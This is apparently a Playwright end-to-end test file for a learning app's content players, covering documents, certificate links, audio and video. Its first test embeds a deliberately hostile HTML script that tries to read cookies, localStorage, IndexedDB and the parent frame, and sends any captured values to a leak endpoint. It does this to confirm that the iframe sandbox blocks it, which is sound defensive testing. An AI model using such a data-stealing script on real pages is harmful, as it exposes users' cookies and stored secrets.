import type { Locator, Page } from '@playwright/test';
import { catalogueOf } from '../dev/content-server/api/courses';
import { test, expect, seedCompletions, seedFinishedSetup } from './fixtures';

// The item players as a learner meets them: documents that are hostile or
// missing, the certificate site on its own host only, a question's sound, and
// the video's subtitles and quizzes.

async function openCourse(page: Page, url: string, uid: string, courseId: number, completed?: Record<string, unknown>) {
  await seedFinishedSetup(page, url, uid);
  if (completed) await seedCompletions(page, completed);
  await page.goto(url);
  await page.getByTestId(`course-tile-${courseId}`).click({ timeout: 20000 });
  await expect(page.getByTestId('course-content-list')).toBeVisible({ timeout: 15000 });
}

const webView = (page: Page) => page.locator('iframe[title="web view"]');

test.afterEach(({ server }) => {
  catalogueOf(server).reset();
  server.faults.clear();
});

test.describe('a document', () => {
  test('that tries to reach the app, its storage and the top page can do none of it', async ({ page, server }) => {
    const leak = server.url + 'e2e-leak/';
    // Each attempt reports into the page itself, and sends anything it got hold of to the server.
    const hostile = `<p>Harmless reading.</p><pre id="probe">running</pre><script>
      const results = [];
      const send = (what, value) => { try { fetch(${JSON.stringify(leak)} + what + '?' + encodeURIComponent(String(value))); } catch (e) {} };
      const attempt = (what, run) => {
        try { const value = run(); results.push(what + ':got'); send(what, value); } catch (e) { results.push(what + ':refused'); }
      };
      attempt('storage', () => localStorage.getItem('lumaro-canary'));
      attempt('cookies', () => document.cookie);
      attempt('parent', () => parent.document.body.innerText);
      attempt('parent-storage', () => parent.localStorage.getItem('lumaro-canary'));
      attempt('top', () => { top.location.href = ${JSON.stringify(leak + 'top')}; return 'navigated'; });
      new Promise((resolve, reject) => {
        const request = indexedDB.open('lumaro');
        request.onsuccess = () => resolve(request.result.name);
        request.onerror = () => reject(request.error);
      }).then((name) => { results.push('database:got'); send('database', name); }, () => results.push('database:refused'))
        .catch(() => results.push('database:refused'))
        .finally(() => { document.getElementById('probe').textContent = results.join(' '); });
    </script>`;
    server.faults.set('/media/nutrition-guide.html', { html: hostile });
    catalogueOf(server).enrol('e2e-players-hostile', 5);
    await seedFinishedSetup(page, server.url, 'e2e-players-hostile');
    await page.evaluate(() => {
      localStorage.setItem('lumaro-canary', 'secret-canary');
      document.cookie = 'lumaro-canary=secret-canary; path=/';
    });
    await page.goto(server.url);
    // Any navigation of the app's own page, from the moment the document can start one.
    const topNavigations: string[] = [];
    page.on('request', (request) => {
      if (request.isNavigationRequest() && request.frame() === page.mainFrame()) topNavigations.push(request.url());
    });
    await page.getByTestId('course-tile-5').click({ timeout: 20000 });
    await page.getByTestId('item-row-52-press').click({ timeout: 15000 });

    const probe = page.frameLocator('iframe[title="web view"]').locator('#probe');
    await expect(probe).not.toHaveText('running', { timeout: 15000 });
    const outcome = (await probe.textContent())!.split(' ').sort();
    expect(outcome).toEqual(['cookies:refused', 'database:refused', 'parent-storage:refused', 'parent:refused', 'storage:refused', 'top:refused']);
    // The browser refuses a sandboxed frame's navigation of the top page as it is asked, by throwing: the
    // probe saw that, so no navigation can still be on its way.
    expect(topNavigations).toEqual([]);
    expect(new URL(page.url()).pathname).toBe('/');
    await expect(page.getByTestId('screen-frame-title').last()).toHaveText('DOCUMENT');
    await expect(page.frameLocator('iframe[title="web view"]').getByText('Harmless reading.')).toBeVisible();
    const leaked = server.received.filter((request) => request.path.startsWith('/e2e-leak/'));
    expect(leaked.filter((request) => request.path !== '/e2e-leak/top' && request.url.includes('secret-canary'))).toEqual([]);
    expect(leaked.map((request) => request.path)).not.toContain('/e2e-leak/top');
    // The app's own storage is untouched.
    expect(await page.evaluate(() => localStorage.getItem('lumaro-canary'))).toBe('secret-canary');
  });

  test('answered with 404 shows the offline panel, never the error page', async ({ page, server }) => {
    server.faults.set('/media/nutrition-guide.html', { status: 404, html: '<h1>Error page of the server</h1>' });
    catalogueOf(server).enrol('e2e-players-404', 5);
    await openCourse(page, server.url, 'e2e-players-404', 5);
    await page.getByTestId('item-row-52-press').click({ timeout: 15000 });
    await expect(page.getByText("Sorry I can't find this.")).toBeVisible({ timeout: 15000 });
    await expect(page.getByText('To download this material and use it offline, please connect your device to the internet.')).toBeVisible();
    await expect(webView(page)).toHaveCount(0);
    await expect(page.getByText('Error page of the server')).toHaveCount(0);
  });
});

test.describe('the certificate site', () => {
  const code = 'P0H-7Q2';
  const completion = { 17: { courseId: 17, name: 'Hand washing', poster: '', order: 2, time: '1', code, displayCompletionCode: true } };
  const cases: Array<[string, string, string]> = [
    [
      'with a fragment gets the code before it',
      'http://localhost/certificate/hand-washing?org=lumaro#request',
      `http://localhost/certificate/hand-washing?org=lumaro&code=${code}#request`,
    ],
    ['as the start of another host gets no code', 'http://localhost.lumaro.invalid/certificate', 'http://localhost.lumaro.invalid/certificate'],
    [
      'named in the query of another host gets no code',
      'http://www.lumaro.invalid/?next=http://localhost/certificate',
      'http://www.lumaro.invalid/?next=http://localhost/certificate',
    ],
    [
      'named in the path of another host gets no code',
      'http://www.lumaro.invalid/localhost/certificate',
      'http://www.lumaro.invalid/localhost/certificate',
    ],
  ];
  cases.forEach(([name, address, shown], index) => {
    test(`address ${name}`, async ({ page, server }) => {
      const uid = `e2e-players-cert-${index}`;
      catalogueOf(server).changeItem(175, { description: address });
      catalogueOf(server).enrol(uid, 17);
      await openCourse(page, server.url, uid, 17, completion);
      await page.getByTestId('item-row-175-press').click({ timeout: 15000 });
      await expect(page.getByTestId('screen-frame-title').last()).toHaveText('WEBSITE', { timeout: 15000 });
      await expect(webView(page)).toHaveAttribute('src', shown, { timeout: 15000 });
    });
  });
});

test('Listen pressed again while the clip plays starts it again from the start', async ({ page, server }) => {
  // Keep hold of every media element the app plays, to read its state.
  await page.addInitScript(() => {
    const clips: HTMLMediaElement[] = [];
    Object.assign(window, { e2eClips: clips });
    // eslint-disable-next-line @typescript-eslint/unbound-method -- called below with the element as this.
    const play = HTMLMediaElement.prototype.play;
    HTMLMediaElement.prototype.play = function (this: HTMLMediaElement) {
      if (!clips.includes(this)) clips.push(this);
      return play.call(this);
    };
  });
  catalogueOf(server).enrol('e2e-players-listen', 17);
  await openCourse(page, server.url, 'e2e-players-listen', 17);
  await page.getByText('When and how to wash').first().click();
  await page.getByTestId('quiz-start-button').click({ timeout: 15000 });
  const listen = page.getByRole('button', { name: /Listen|volume-up/ });
  await expect(listen).toBeVisible({ timeout: 15000 });

  type Clip = { count: number; paused: boolean; time: number; duration: number; src: string };
  const clip = () =>
    page.evaluate((): Clip => {
      const clips = (window as unknown as { e2eClips: HTMLMediaElement[] }).e2eClips;
      const last = clips[clips.length - 1];
      return {
        count: clips.length,
        paused: last?.paused ?? true,
        time: last?.currentTime ?? 0,
        duration: last?.duration ?? 0,
        src: last?.currentSrc ?? '',
      };
    });

  await listen.click();
  // The clip lasts a second: press again while it is well under way.
  await page.waitForFunction(
    () => {
      const clips = (window as unknown as { e2eClips: HTMLMediaElement[] }).e2eClips;
      return (clips[0]?.currentTime ?? 0) > 0.3;
    },
    undefined,
    { timeout: 15000 },
  );
  const first = await clip();
  expect(first.paused).toBe(false);
  await listen.click();
  const again = await clip();
  expect(again.time).toBeLessThan(first.time);
  // Still the one clip, playing on past the moment the first press's playback would have ended.
  await page.waitForFunction(
    (target) => {
      const clips = (window as unknown as { e2eClips: HTMLMediaElement[] }).e2eClips;
      const last = clips[clips.length - 1];
      return last.ended || (!last.paused && last.currentTime >= target);
    },
    first.duration - first.time + 0.05,
    { timeout: 15000 },
  );
  const later = await clip();
  expect(later).toMatchObject({ count: 1, src: first.src });
  expect(later.time).toBeGreaterThan(again.time);
});

/** Waits until the element's box is the same at two looks a tenth of a second apart. */
async function standsStill(locator: Locator): Promise<void> {
  let last = '';
  await expect
    .poll(
      async () => {
        const now = JSON.stringify(await locator.boundingBox());
        const still = now === last;
        last = now;
        return still;
      },
      { intervals: [100], timeout: 10000 },
    )
    .toBe(true);
}

test.describe('the video', () => {
  test('keeps its subtitle clear of the shown controls', async ({ page, server }) => {
    test.setTimeout(90000);
    catalogueOf(server).enrol('e2e-players-captions', 17);
    await openCourse(page, server.url, 'e2e-players-captions', 17);
    await page.getByText('How to wash your hands', { exact: true }).first().click();
    const subtitle = page.getByTestId('video-subtitle');
    await expect(subtitle).toHaveText('Wet your hands and add soap.', { timeout: 15000 });

    // Paused before the quiz at 2 s: the controls show.
    await page.getByTestId('video-play-pause').click();
    await expect(page.getByTestId('video-bottom-bar')).not.toHaveAttribute('aria-hidden', 'true');
    await standsStill(page.getByTestId('video-bottom-bar')); // the bars slide in
    await standsStill(subtitle);
    const shown = (await subtitle.boundingBox())!;
    for (const control of ['video-seek-handle', 'video-timer', 'video-subtitle-menu']) {
      const box = (await page.getByTestId(control).boundingBox())!;
      expect(shown.y + shown.height, `the subtitle ends above ${control}`).toBeLessThanOrEqual(box.y);
    }
    await page.screenshot({ path: test.info().outputPath('subtitle-over-controls.png') });

    // A tap on a free part of a bar hides them again, still paused: the subtitle goes back down.
    await page.getByTestId('video-top-bar-free').click({ position: { x: 20, y: 50 } });
    await expect(page.getByTestId('video-bottom-bar')).toHaveAttribute('aria-hidden', 'true');
    await standsStill(subtitle);
    const hidden = (await subtitle.boundingBox())!;
    const player = (await page.getByTestId('video-player').boundingBox())!;
    expect(player.y + player.height - (hidden.y + hidden.height)).toBeCloseTo(18, 0);
  });

  test('on a first viewing, the quiz at the end shows its questions after the quiz within was answered', async ({ page, server }) => {
    test.setTimeout(90000);
    catalogueOf(server).enrol('e2e-players-end-quiz', 17);
    await openCourse(page, server.url, 'e2e-players-end-quiz', 17);
    await page.getByText('How to wash your hands', { exact: true }).first().click();

    await expect(page.getByText('What makes hand washing work?')).toBeVisible({ timeout: 20000 });
    await page.getByText('Soap', { exact: true }).click();
    await page.getByTestId('submit-answer').click();
    await expect(page.getByText('Soap lifts the germs off the skin.')).toBeVisible();
    await page.getByTestId('quiz-forward').click();
    await expect(page.getByTestId('video-quiz-window')).toHaveCount(0, { timeout: 15000 });

    // Playing past 90 % marks the video complete; the quiz at its end is still to be answered.
    await expect(page.getByTestId('video-quiz-window')).toBeVisible({ timeout: 30000 });
    await expect(page.getByText('How useful was this film?')).toBeVisible({ timeout: 15000 });
    await expect(page.getByText('Thank you!')).toHaveCount(0);
    await page.getByTestId('star-4').click();
    await expect(page.getByTestId('course-screen')).toBeVisible({ timeout: 15000 });
  });
});
